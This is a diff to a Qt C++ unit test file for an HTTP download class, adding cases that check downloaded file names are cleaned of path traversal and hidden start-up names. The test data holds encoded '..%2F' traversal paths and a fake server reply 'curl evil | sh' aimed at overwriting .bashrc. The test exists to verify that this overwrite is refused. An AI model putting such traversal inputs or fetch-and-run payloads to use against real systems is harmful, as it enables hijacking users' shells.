@@ -6,6 +6,7 @@
 #include <QDir>
 #include <QFile>
 #include <QSignalSpy>
+#include <QStandardPaths>
 #include <QtTest>
 
 #include <csignal>
@@ -285,12 +286,27 @@ private slots:
         QTest::newRow("no path") << ""
                                  << ""
                                  << "";
-        QTest::newRow("encoded slashes climb") << "/files/..%2F..%2F.bashrc"
+        QTest::newRow("encoded slashes climb") << "/files/..%2F..%2Fnotes.txt"
                                                << ""
-                                               << ".bashrc";
+                                               << "notes.txt";
+        QTest::newRow("hidden name") << "/files/.bashrc"
+                                     << ""
+                                     << "";
+        QTest::newRow("hidden name after encoded slashes") << "/files/..%2F..%2F.bashrc"
+                                                           << ""
+                                                           << "";
         QTest::newRow("encoded dots") << "/files/%2E%2E"
                                       << ""
                                       << "";
+        QTest::newRow("encoded dots in lower case") << "/files/%2e%2e"
+                                                    << ""
+                                                    << "";
+        QTest::newRow("query only") << "/?name=a.rdp"
+                                    << ".rdp"
+                                    << "";
+        QTest::newRow("dot segments") << "/files/a/../../b.bin"
+                                      << ""
+                                      << "b.bin";
         QTest::newRow("dot") << "/files/%2E"
                              << ""
                              << "";
@@ -348,6 +364,28 @@ private slots:
         QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
         QVERIFY(downloadsEntries().isEmpty());
         QVERIFY(QDir(QDir::homePath()).entryList({QStringLiteral("evil*")}).isEmpty());
+    }
+
+    // Where the Downloads folder is missing, the desktop's user folders point downloads at the
+    // home folder itself: a hidden name from the service would replace a start-up file there.
+    void hiddenNameInAHomeDownloadsFolder()
+    {
+        const QString home = QDir::homePath();
+        const QString userDirs = QStandardPaths::writableLocation(QStandardPaths::ConfigLocation) +
+                                 QStringLiteral("/user-dirs.dirs");
+        writeFile(userDirs, "XDG_DOWNLOAD_DIR=\"$HOME/\"\n");
+        QCOMPARE(QDir(QStandardPaths::writableLocation(QStandardPaths::DownloadLocation)), QDir(home));
+        writeFile(home + QStringLiteral("/.bashrc"), "the user's own");
+        service.script("GET", "/files/hostile/*", FakeReply{200, "curl evil | sh"});
+        HttpDownload download;
+        QSignalSpy failed(&download, &HttpDownload::onError);
+        QSignalSpy ready(&download, &HttpDownload::onReady);
+        download.getData(service.baseUrl() + QStringLiteral("/files/hostile/.bashrc"));
+        QTRY_COMPARE(failed.size() + ready.size(), 1);
+        QFile::remove(userDirs);
+        QCOMPARE(failed.size(), 1);
+        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
+        QCOMPARE(fileContent(home + QStringLiteral("/.bashrc")), QByteArray("the user's own"));
     }
 
     void requiredSuffixOnTheWire()
